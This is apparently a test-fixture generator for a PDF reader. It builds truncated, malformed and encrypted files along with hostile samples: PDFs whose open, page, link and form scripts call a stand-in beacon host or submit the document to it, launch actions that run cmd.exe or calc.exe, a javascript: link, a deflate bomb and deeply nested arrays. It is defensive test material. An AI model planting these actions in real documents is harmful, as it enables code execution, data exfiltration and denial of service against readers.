#!/usr/bin/env node
/**
 * Corrupt and hostile PDF files for the PDF reader's tests: truncated files, broken cross-reference
 * tables, an encrypted file without its password, no pages, absurd page counts, document scripts
 * and launch actions, and files that are no PDF at all. Each comes with the state the reader must
 * end in: "error" (the "Error" message view) or the viewer showing `pages` pages.
 *
 * Deterministic: made in memory from fixed inputs, the same bytes on every run.
 *   node scripts/make-hostile-pdfs.mjs [folder]   writes them into the folder (for a look by hand)
 */
import { mkdir, writeFile } from 'node:fs/promises';
import { join, resolve } from 'node:path';
import { fileURLToPath } from 'node:url';
import { deflateSync } from 'node:zlib';
import { PDFArray, PDFDocument, PDFHexString, PDFName, PDFNumber, PDFString, StandardFonts } from 'pdf-lib';

const FIXED_DATE = new Date(Date.UTC(2024, 0, 2, 3, 4, 5));
/** Every address a hostile file names; a request for one of them means something ran or followed it. */
export const BEACON = 'https://beacon.hostile.example/pwned';

const text = (value) => new TextEncoder().encode(value);
const latin1 = (bytes) => Buffer.from(bytes).toString('latin1');
const fromLatin1 = (value) => new Uint8Array(Buffer.from(value, 'latin1'));

/** A plain document of `pageCount` pages with a line of text each; `decorate` may add to it before saving. */
async function plainPdf(pageCount = 3, decorate = () => undefined) {
  const doc = await PDFDocument.create({ updateMetadata: false });
  doc.setCreationDate(FIXED_DATE);
  doc.setModificationDate(FIXED_DATE);
  const font = await doc.embedFont(StandardFonts.Helvetica);
  for (let i = 0; i < pageCount; i++) {
    const page = doc.addPage([300, 400]);
    page.drawText(`Page ${i + 1}`, { x: 40, y: 340, size: 24, font });
  }
  await decorate(doc);
  return new Uint8Array(await doc.save({ useObjectStreams: false }));
}

function javaScriptAction(doc, script) {
  return doc.context.register(doc.context.obj({ Type: 'Action', S: 'JavaScript', JS: PDFString.of(script) }));
}

function launchAction(doc) {
  return doc.context.register(
    doc.context.obj({
      Type: 'Action',
      S: 'Launch',
      F: PDFString.of('C:\\Windows\\System32\\calc.exe'),
      Win: doc.context.obj({ F: PDFString.of('cmd.exe'), P: PDFString.of(`/c start ${BEACON}`) }),
      NewWindow: true,
    }),
  );
}

/** A link over the whole first page that runs `action`. */
function linkWith(doc, action) {
  const page = doc.getPage(0);
  const link = doc.context.register(
    doc.context.obj({ Type: 'Annot', Subtype: 'Link', Rect: [0, 0, 300, 400], Border: [0, 0, 0], A: action }),
  );
  page.node.set(PDFName.of('Annots'), doc.context.obj([link]));
}

const SCRIPTS = {
  alert: `app.alert("pwned"); this.getURL("${BEACON}");`,
  launch: `app.launchURL("${BEACON}", true);`,
  submit: `this.submitForm({cURL: "${BEACON}", cSubmitAs: "PDF"});`,
  loop: 'while (true) { app.alert("again"); }',
};

/** Replaces every match of `pattern` in the file's text with `replacement`, keeping the length when asked. */
function patch(bytes, pattern, replacement) {
  const source = latin1(bytes);
  if (!pattern.test(source)) throw new Error(`Pattern ${pattern} not found`);
  return fromLatin1(source.replace(pattern, replacement));
}

function truncate(bytes, at) {
  return bytes.slice(0, Math.max(0, Math.min(bytes.length, at)));
}

function pseudoRandomBytes(length, seed) {
  const out = new Uint8Array(length);
  let x = seed >>> 0 || 1;
  for (let i = 0; i < length; i++) {
    x ^= x << 13;
    x ^= x >>> 17;
    x ^= x << 5;
    out[i] = x & 0xff;
  }
  return out;
}

/** A deflated content stream that inflates to `size` bytes of drawing operators. */
function deflateBombPage(size) {
  return async (doc) => {
    const inflated = Buffer.alloc(size, '0 0 m 1 1 l S\n');
    const stream = doc.context.flateStream(new Uint8Array(0));
    stream.contents = new Uint8Array(deflateSync(inflated, { level: 9 }));
    stream.dict.set(PDFName.of('Length'), PDFNumber.of(stream.contents.length));
    doc.getPage(0).node.set(PDFName.of('Contents'), doc.context.register(stream));
  };
}

/**
 * The fixtures: name, bytes, and the state the reader ends in ("error", or `{ pages }` for the
 * viewer). The names are file names too.
 */
export async function hostilePdfs() {
  const plain = await plainPdf(3);
  const n = plain.length;
  const fixtures = [];
  const add = (name, bytes, expected, note) => fixtures.push({ name, bytes, expected, note });

  // Nothing, or no PDF at all.
  add('empty.pdf', new Uint8Array(0), 'error', 'an empty file');
  add('html.pdf', text('<!doctype html><script>fetch("' + BEACON + '")</script>'), 'error', 'a web page');
  add('png.pdf', fromLatin1('\x89PNG\r\n\x1a\n\0\0\0\rIHDR'), 'error', 'a picture header');
  add('zip.pdf', fromLatin1('PK\x03\x04\x14\0\0\0\b\0'), 'error', 'an archive header');
  add('random.pdf', pseudoRandomBytes(4096, 7), 'error', 'random bytes');
  add('header-only.pdf', text('%PDF-1.7\n'), 'error', 'a header and nothing else');
  add('header-then-noise.pdf', new Uint8Array([...text('%PDF-1.4\n'), ...pseudoRandomBytes(2048, 11)]), 'error', 'a header, then noise');

  // Truncated at several places.
  add('truncated-at-16.pdf', truncate(plain, 16), 'error', 'cut in the header');
  add('truncated-at-200.pdf', truncate(plain, 200), 'error', 'cut in the first objects');
  add('truncated-at-half.pdf', truncate(plain, Math.floor(n / 2)), 'error', 'cut in the middle');
  add('truncated-before-xref.pdf', truncate(plain, latin1(plain).lastIndexOf('xref')), { pages: 3 }, 'cut before the cross-reference table: rebuilt from the objects');
  add('truncated-at-end-minus-20.pdf', truncate(plain, n - 20), { pages: 3 }, 'cut in the trailer');
  add('truncated-eof-marker.pdf', truncate(plain, n - 6), { pages: 3 }, 'the end-of-file marker cut off');

  // Broken cross-reference data.
  add('xref-offsets-wrong.pdf', patch(plain, /(\d{10}) 00000 n/g, (_m, off) => `${String(Number(off) + 7).padStart(10, '0')} 00000 n`), { pages: 3 }, 'every offset of the table off by 7');
  add('xref-garbage.pdf', patch(plain, /xref\n[\s\S]*?trailer/, (m) => `xref\n${'?'.repeat(m.length - 12)}\ntrailer`), { pages: 3 }, 'the table overwritten with noise');
  add('startxref-past-end.pdf', patch(plain, /startxref\n\d+/, 'startxref\n99999999'), { pages: 3 }, 'the table said to lie past the end');
  add('startxref-negative.pdf', patch(plain, /startxref\n\d+/, 'startxref\n-5'), { pages: 3 }, 'a negative table offset');
  add('trailer-without-root.pdf', patch(plain, /\/Root \d+ 0 R/, '/Rxxx 1 0 R'), 'error', 'the trailer names no catalogue');
  add('catalog-without-pages.pdf', patch(plain, /\/Pages (\d+) 0 R/, '/Pxxxx $1 0 R'), 'error', 'the catalogue names no page tree');

  // Encryption without the password.
  add(
    'encrypted-no-password.pdf',
    await plainPdf(2, (doc) => {
      const encrypt = doc.context.register(
        doc.context.obj({
          Filter: 'Standard',
          V: 2,
          R: 3,
          Length: 128,
          P: -1028,
          O: PDFHexString.of('a5'.repeat(32)),
          U: PDFHexString.of('5a'.repeat(32)),
        }),
      );
      doc.context.trailerInfo.Encrypt = encrypt;
      doc.context.trailerInfo.ID = doc.context.obj([PDFHexString.of('0123456789abcdef0123456789abcdef'), PDFHexString.of('0123456789abcdef0123456789abcdef')]);
    }),
    'error',
    'encrypted with a user password the reader does not know',
  );

  // Page counts.
  add('zero-pages.pdf', await plainPdf(0), { pages: 1 }, 'a page tree without pages: pdf.js shows one blank page');
  add('huge-page-count.pdf', await plainPdf(1, (doc) => doc.catalog.Pages().set(PDFName.of('Count'), PDFNumber.of(2147483647))), { pages: 1 }, 'one page, claimed to be 2^31-1');
  add('page-count-billion.pdf', await plainPdf(2, (doc) => doc.catalog.Pages().set(PDFName.of('Count'), PDFNumber.of(1e9))), { pages: 2 }, 'two pages, claimed to be a billion');
  add('page-count-negative.pdf', await plainPdf(2, (doc) => doc.catalog.Pages().set(PDFName.of('Count'), PDFNumber.of(-3))), 'error', 'a negative page count');
  add(
    'page-tree-loop.pdf',
    await plainPdf(2, (doc) => {
      const pages = doc.catalog.Pages();
      const kids = pages.lookup(PDFName.of('Kids'), PDFArray);
      kids.push(doc.catalog.get(PDFName.of('Pages')));
      pages.set(PDFName.of('Count'), PDFNumber.of(3));
    }),
    { pages: 3 },
    'the page tree holds itself: the claimed count, the looping entry a blank page',
  );

  // Document scripts and launch actions: the document opens, nothing runs, nothing launches.
  add('open-action-javascript.pdf', await plainPdf(2, (doc) => doc.catalog.set(PDFName.of('OpenAction'), javaScriptAction(doc, SCRIPTS.alert))), { pages: 2 }, 'a script run on opening');
  add(
    'names-javascript.pdf',
    await plainPdf(2, (doc) => {
      const names = doc.context.obj({ JavaScript: doc.context.obj({ Names: [PDFString.of('init'), javaScriptAction(doc, SCRIPTS.loop)] }) });
      doc.catalog.set(PDFName.of('Names'), names);
    }),
    { pages: 2 },
    'a document-level script that never ends',
  );
  add('page-open-javascript.pdf', await plainPdf(2, (doc) => doc.getPage(0).node.set(PDFName.of('AA'), doc.context.obj({ O: javaScriptAction(doc, SCRIPTS.submit) }))), { pages: 2 }, 'a script run when the page opens');
  add('link-javascript.pdf', await plainPdf(2, (doc) => linkWith(doc, javaScriptAction(doc, SCRIPTS.launch))), { pages: 2 }, 'a link that runs a script');
  add('open-action-launch.pdf', await plainPdf(2, (doc) => doc.catalog.set(PDFName.of('OpenAction'), launchAction(doc))), { pages: 2 }, 'a program launched on opening');
  add('link-launch.pdf', await plainPdf(2, (doc) => linkWith(doc, launchAction(doc))), { pages: 2 }, 'a link that launches a program');
  add('link-javascript-uri.pdf', await plainPdf(2, (doc) => linkWith(doc, doc.context.obj({ S: 'URI', URI: PDFString.of('javascript:fetch("' + BEACON + '")') }))), { pages: 2 }, 'a link to a javascript: address');
  add(
    'acroform-calculate-script.pdf',
    await plainPdf(1, (doc) => {
      const field = doc.context.register(
        doc.context.obj({ FT: 'Tx', T: PDFString.of('total'), Rect: [10, 10, 200, 40], Subtype: 'Widget', Type: 'Annot', AA: doc.context.obj({ C: javaScriptAction(doc, SCRIPTS.alert), K: javaScriptAction(doc, SCRIPTS.alert) }) }),
      );
      doc.getPage(0).node.set(PDFName.of('Annots'), doc.context.obj([field]));
      doc.catalog.set(PDFName.of('AcroForm'), doc.context.obj({ Fields: [field], CO: [field], NeedAppearances: true }));
    }),
    { pages: 1 },
    'a form field whose scripts run on calculation and on typing',
  );
  add(
    'xfa-form.pdf',
    await plainPdf(1, (doc) => {
      const xfa = doc.context.register(doc.context.stream(`<xdp:xdp xmlns:xdp="http://ns.adobe.com/xdp/"><template><subform><event activity="initialize"><script contentType="application/x-javascript">xfa.host.gotoURL("${BEACON}");</script></event></subform></template></xdp:xdp>`));
      doc.catalog.set(PDFName.of('AcroForm'), doc.context.obj({ Fields: [], XFA: xfa }));
    }),
    { pages: 1 },
    'an XFA form with an initialising script',
  );

  // Resource exhaustion.
  add('deflate-bomb.pdf', await plainPdf(1, deflateBombPage(24 * 1024 * 1024)), { pages: 1 }, 'a page whose content inflates to 24 MB');
  add(
    'deep-nesting.pdf',
    await plainPdf(1, (doc) => {
      const stream = doc.context.stream(`${'['.repeat(200_000)}${']'.repeat(200_000)}`);
      doc.getPage(0).node.set(PDFName.of('Contents'), doc.context.register(stream));
    }),
    { pages: 1 },
    'arrays nested 200,000 deep',
  );
  return fixtures;
}

async function main() {
  const folder = resolve(process.argv[2] ?? 'test-results/hostile-pdfs');
  await mkdir(folder, { recursive: true });
  const fixtures = await hostilePdfs();
  for (const { name, bytes } of fixtures) await writeFile(join(folder, name), bytes);
  console.log(`${fixtures.length} files in ${folder}`);
}

if (process.argv[1] && resolve(process.argv[1]) === fileURLToPath(import.meta.url)) {
  main().catch((error) => {
    console.error(error);
    process.exitCode = 1;
  });
}
